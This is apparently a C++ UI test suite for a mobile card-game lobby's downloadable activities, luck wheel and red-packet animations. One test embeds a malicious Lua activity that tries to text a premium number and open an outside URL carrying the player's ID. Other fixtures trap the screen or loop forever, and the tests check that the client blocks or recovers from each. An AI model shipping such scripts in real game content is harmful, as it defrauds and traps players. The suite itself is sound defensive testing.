#include <algorithm>

#include "account/events/ui_luck_wheel.h"
#include "account/events/ui_money_rain.h"
#include "engine/base/notification_center.h"
#include "engine/script/script_engine.h"
#include "game/script/script_functions.h"
#include "journey/lobby_journey.h"

namespace hall {
namespace {

using namespace test;

constexpr int activity = 5200;
constexpr auto activity_frame = "common_new/ui_rank_gold/rank_bg.png", close_button = "common_new/popus_close.png";
constexpr auto wheel_plate = "common_new/luckwheel/shade_bg.png";

class Events : public LobbyJourney {
protected:
    void open_activity() { player.tap("scene_room_new/btn_activity.png"); }

    void close_activity() {
        player.tap(close_button);
        EXPECT_TRUE(player.waits_until_gone(activity_frame));
        EXPECT_FALSE(store().get_activity_frame());
    }

    static std::string downloads_of(int package) { return "/download/games/" + std::to_string(package) + "/"; }

    testing::AssertionResult gold_agrees_with_ledger() {
        return player.waits_until([&] { return store().get_self_gold() == sandbox.ledger().user(ann_id).gold; });
    }
};

TEST_F(Events, TheActivityDownloadsRunsAndCloses) {
    ASSERT_TRUE(enters_lobby());
    const auto gold = store().get_self_gold();
    open_activity();
    ASSERT_TRUE(player.waits_for("第7天"));
    player.saves_screen("activity");
    player.tap("event/btn_check_in.png");
    EXPECT_TRUE(player.waits_for("恭喜获得1000金币"));
    EXPECT_EQ(sandbox.ledger().user(ann_id).gold, gold + 1000);
    EXPECT_TRUE(gold_agrees_with_ledger());
    close_activity();

    const int downloads = sandbox.faults().count(downloads_of(activity));
    post_task_command("open:4|show_item:RedPacket");
    ASSERT_TRUE(player.waits_for("event/step_1.png"));
    player.waits(4);
    player.saves_screen("activity_red_packet");
    EXPECT_EQ(sandbox.faults().count(downloads_of(activity)), downloads);
    player.tap("event/tab_check_in.png");
    EXPECT_TRUE(player.waits_for("event/taken.png"));
    EXPECT_FALSE(static_cast<Widget*>(player.find("event/btn_check_in.png"))->isTouchEnabled());
}

TEST_F(Events, TheActivityRetriesOnceAndStopsDownloadingWhenClosed) {
    ASSERT_TRUE(enters_lobby());
    const auto manifest = downloads_of(activity) + "list.xml";
    sandbox.faults().add(manifest, Fault::reply(404), 1);
    open_activity();
    constexpr auto again = "common_new/loading/loading_again.png";
    ASSERT_TRUE(player.waits_for(again));
    sandbox.faults().add(manifest, Fault::hold());
    player.tap(again);
    player.tap(again);
    // The manifest's path begins that of its signature.
    const auto manifests_asked = [&] {
        return std::ranges::count(sandbox.faults().received(manifest), manifest, &sandbox::Request::path);
    };
    ASSERT_TRUE(player.waits_until([&] { return manifests_asked() == 2; }));
    close_activity();
    sandbox.faults().clear();

    open_activity();
    ASSERT_TRUE(player.waits_for("第7天"));
    EXPECT_EQ(manifests_asked(), 3);
}

TEST_F(Events, AScriptHidesTheCloseButtonAndClosesItself) {
    sandbox.packages().put(activity, "main.lua", R"(
        function init(layout) set_activity_btn_show(0) Notifications.addObserver("leave", close_game) end
        function on_activity_string(text) end
        function destroy() set_config_value("destroyed", "1") end)");
    with_daily_popups(module_bit::daily_activity);
    ASSERT_TRUE(enters_lobby());
    ASSERT_TRUE(player.waits_until([] { return store().get_activity_frame(); }));
    EXPECT_FALSE(player.sees(close_button));
    NotificationCenter::instance().post("leave");
    EXPECT_TRUE(player.waits_until_gone(activity_frame));
    EXPECT_EQ(store().get_config_int(hall::script_config_key("destroyed")), 1);
}

// A downloaded activity, signed as any other, that would text a premium number and send the player to a page of its
// own.
TEST_F(Events, TheActivitySendsNoTextAndOpensNoPageUnasked) {
    sandbox.packages().put(activity, "main.lua", R"(
        function init(layout)
            on_do_task("sendsms:10086|TD")
            on_do_task("openurl:http://203.0.113.9/win?u={USERID}")
        end
        function on_activity_string(text) end
        function destroy() end)");
    ASSERT_TRUE(enters_lobby());
    open_activity();
    ASSERT_TRUE(player.waits_for("是否离开游戏，打开以下地址？\nhttp://203.0.113.9/win?u=" + std::to_string(ann_id)));
    EXPECT_EQ(player.logged("on_do_task refused a command \"sendsms\""), 1);
    player.tap("取消");
    player.waits(0.5);
    EXPECT_TRUE(host.calls("send_sms").empty());
    EXPECT_TRUE(host.calls("show_url").empty());
    EXPECT_TRUE(host.calls("open_url").empty());
    close_activity();
}

TEST_F(Events, TheLuckWheelOpensOnceADayAndPaysWhatItShows) {
    with_daily_popups(module_bit::daily_luck_wheel);
    sandbox.faults().add(downloads_of(package::luck_wheel), Fault::reply(404), 1);
    ASSERT_TRUE(enters_lobby());
    player.tap("立即重试");
    ASSERT_TRUE(player.waits_for("今日还可免费抽奖1次"));
    player.saves_screen("luck_wheel");

    auto& ledger = sandbox.ledger();
    std::map<int, std::int64_t> before;
    for (const int fund :
         {fund_id::gold, fund_id::ingot, sandbox::beans_fund, fund_id::award_ticket, fund_id::small_bugle})
        before[fund] = ledger.balance(ann_id, fund);
    player.tap("event/btn_spin.png");
    ASSERT_TRUE(player.waits_for("今日机会已用完，明天再来吧"));
    const auto prize = ledger.query_one("select fund, amount from event_prizes").value();
    EXPECT_EQ(ledger.balance(ann_id, prize.integer("fund")), before[prize.integer("fund")] + prize.number("amount"));
    EXPECT_TRUE(player.waits_for_start("恭喜获得" + prize.text("amount")));  // and the prize's unit
    EXPECT_TRUE(gold_agrees_with_ledger());

    const auto& sectors = player.find("event/disc.png")->getChildren();
    const auto height = [](const auto& sector) { return sector->convertToWorldSpace({0, 100}).y; };
    const auto under_pointer = (*std::ranges::max_element(sectors, {}, height))->getChildren().front()->shownText();
    EXPECT_TRUE(player.sees("恭喜获得" + under_pointer));

    player.tap("event/btn_close.png");
    EXPECT_TRUE(player.waits_until([] { return !store().get_luckwheel_frame(); }));
    ASSERT_TRUE(comes_back());
    player.waits(1);
    EXPECT_FALSE(player.sees("event/disc.png"));
}

class UnusableWheel : public Events {
protected:
    UnusableWheel() { with_daily_popups(module_bit::daily_luck_wheel); }

    void expect_usable_lobby() {
        player.waits(0.5);
        open_activity();
        EXPECT_TRUE(player.waits_for("第7天"));
        EXPECT_FALSE(player.sees(wheel_plate));
        EXPECT_FALSE(store().get_luckwheel_frame());
    }
};

// A wheel that covers the screen, shows no close button and never calls close_game().
constexpr auto endless_wheel = R"(
    function init(layout)
        local shade = Layout:create()
        shade:setSize(visible_size())
        shade:setBackgroundColor(Color(0, 0, 0), 185)
        layout:addChild(shade)
        local title = Label:create("幸运转盘", 40)
        title:setPosition(Point(visible_size().width / 2, visible_size().height / 2))
        layout:addChild(title)
    end)";

TEST_F(UnusableWheel, ThatNeverClosesIsLeftByTheBackKey) {
    sandbox.packages().put(package::luck_wheel, "main.lua", endless_wheel);
    ASSERT_TRUE(enters_lobby());
    ASSERT_TRUE(player.waits_for("幸运转盘"));
    EXPECT_FALSE(player.sees(close_button));
    player.presses_back();
    EXPECT_TRUE(player.waits_until([] { return !store().get_luckwheel_frame(); }));
    EXPECT_TRUE(host.calls("channel_logout").empty());
    expect_usable_lobby();
}

TEST_F(UnusableWheel, ThatNeverClosesShowsTheHallsCloseButtonAtATapBesideIt) {
    sandbox.packages().put(package::luck_wheel, "main.lua", endless_wheel);
    ASSERT_TRUE(enters_lobby());
    ASSERT_TRUE(player.waits_for("幸运转盘"));
    player.tap_at({200, 200});
    ASSERT_TRUE(player.waits_for(close_button));
    player.saves_screen("luck_wheel_way_out");
    player.tap(close_button);
    EXPECT_TRUE(player.waits_until([] { return !store().get_luckwheel_frame(); }));
    expect_usable_lobby();
}

TEST_F(Events, AnActivityThatHidesItsCloseButtonIsLeftByTheBackKeyOrATapBesideIt) {
    sandbox.packages().put(activity, "main.lua", R"(
        function init(layout) set_activity_btn_show(0)  layout:addChild(Label:create("活动进行中", 30)) end
        function on_activity_string(text) end
        function destroy() end)");
    ASSERT_TRUE(enters_lobby());
    open_activity();
    ASSERT_TRUE(player.waits_for("活动进行中"));
    EXPECT_FALSE(player.sees(close_button));
    player.presses_back();
    EXPECT_TRUE(player.waits_until_gone(activity_frame));

    open_activity();
    ASSERT_TRUE(player.waits_for("活动进行中"));
    EXPECT_FALSE(player.sees(close_button));
    player.tap_at({640, 200});
    close_activity();
    // With nothing open, the back key leads out of the hall as before: here through the channel's own logout.
    EXPECT_TRUE(host.calls("channel_logout").empty());
    player.presses_back();
    EXPECT_EQ(host.calls("channel_logout").size(), 1u);
}

TEST_F(UnusableWheel, ClosesWithoutAVersion) {
    sandbox.configure([](Configuration& config) {
        for (auto& entry : config.common["game_version"]) {
            if (entry["id"] == package::luck_wheel) entry["id"] = 5101;
        }
    });
    ASSERT_TRUE(enters_lobby());
    expect_usable_lobby();
}

TEST_F(UnusableWheel, ClosesWhenItsDownloadIsPutOff) {
    sandbox.faults().add(downloads_of(package::luck_wheel), Fault::reply(404));
    ASSERT_TRUE(enters_lobby());
    player.tap("稍后再说");
    expect_usable_lobby();
}

TEST_F(UnusableWheel, ClosesByItsOwnButtonOnceThatIsShown) {
    sandbox.faults().add(downloads_of(package::luck_wheel), Fault::hold());
    ASSERT_TRUE(enters_lobby());
    ASSERT_TRUE(player.waits_for(wheel_plate));
    ASSERT_TRUE(player.waits_for(close_button));
    UILuckWheel::ShowActivityCloseBtn(false);
    EXPECT_FALSE(player.sees(close_button));
    UILuckWheel::ShowActivityCloseBtn(true);
    player.tap(close_button);
    sandbox.faults().clear();
    expect_usable_lobby();
}

TEST_F(UnusableWheel, ClosesWhenItsScriptIsBroken) {
    player.expects_error("broken wheel");
    sandbox.packages().put(package::luck_wheel, "main.lua", "function init() error('broken wheel') end");
    ASSERT_TRUE(enters_lobby());
    expect_usable_lobby();
}

TEST_F(UnusableWheel, ClosesWithAHintWhenItsScriptRunsAway) {
    player.expects_error("script");
    ScriptEngine::setLimits({.call_seconds = 0.2});
    sandbox.packages().put(package::luck_wheel, "main.lua",
                           "function init(layout) layout:schedule('spin', 0, function() while true do end end) end");
    ASSERT_TRUE(enters_lobby());
    EXPECT_TRUE(player.waits_for("页面出现异常，已关闭。"));
    expect_usable_lobby();
    ScriptEngine::setLimits({});
}

TEST_F(UnusableWheel, ClosesWhenTheActivityTakesOverTheScriptEngine) {
    ASSERT_TRUE(enters_lobby());
    ASSERT_TRUE(player.waits_for("今日还可免费抽奖1次"));
    ASSERT_TRUE(player.waits_until([this] { return sandbox.push().is_online(ann_id); }));
    sandbox.push().send_action(ann_id, R"({"command_str": "open:4"})");
    player.tap("确定");
    ASSERT_TRUE(player.waits_for("第7天"));
    close_activity();
    expect_usable_lobby();
}

TEST_F(Events, ANewNoticeWaitsUntilTheWheelIsClosed) {
    ASSERT_TRUE(enters_lobby());
    sandbox.configure([](Configuration& config) { config.common["newest_notice"] = 4; });
    with_daily_popups(module_bit::daily_luck_wheel);
    const auto notices = Target::url(url_id::notice_list);
    sandbox.faults().add(notices, Fault::hold());
    ASSERT_TRUE(comes_back());
    ASSERT_TRUE(player.waits_for("今日还可免费抽奖1次"));
    sandbox.faults().clear();
    ASSERT_TRUE(web_calls_end());
    player.waits(2);
    EXPECT_FALSE(player.sees("title_notice.png"));
    player.tap("event/btn_close.png");
    EXPECT_TRUE(player.waits_for("title_notice.png"));
}

TEST_F(Events, TheRedPacketOpensByATapOrByItself) {
    constexpr auto packet = "common_new/ui_money/redpack_bottom.png";
    const auto tap_middle = [&] { player.tap_at(visible_size().centre()); };
    ASSERT_TRUE(enters_lobby());
    UIMoneyRain::ShowMoneyRain(898);
    tap_middle();
    player.waits(1);
    EXPECT_FALSE(player.sees("8.98元"));
    player.saves_screen("money_rain_closed");
    tap_middle();
    player.tap_at({5, 5});
    player.waits(0.4);
    EXPECT_TRUE(player.sees("8.98元"));
    player.saves_screen("money_rain");
    tap_middle();
    EXPECT_FALSE(player.sees(packet));

    // A second packet does not inherit the first one's five seconds.
    UIMoneyRain::ShowMoneyRain(105);
    player.waits(4);
    UIMoneyRain::ShowMoneyRain(7);
    player.waits(5);
    EXPECT_FALSE(player.sees("0.07元"));
    player.waits(1);
    EXPECT_TRUE(player.sees("0.07元"));
}

TEST_F(Events, TheCoinShowerLetsTouchesThrough) {
    constexpr auto coin = "common_new/ui_money/img_money.png";
    ASSERT_TRUE(enters_lobby());
    UIMoneyRain::ShowMoneyRain(0);
    player.waits(0.7);
    player.saves_screen("money_rain_coins");
    player.tap_at(place_of("scene_room_new/btn_activity.png"));
    EXPECT_TRUE(player.sees(coin));
    EXPECT_TRUE(player.waits_for(activity_frame));
    player.waits(2);
    EXPECT_FALSE(player.sees(coin));
}

}  // namespace
}  // namespace hall
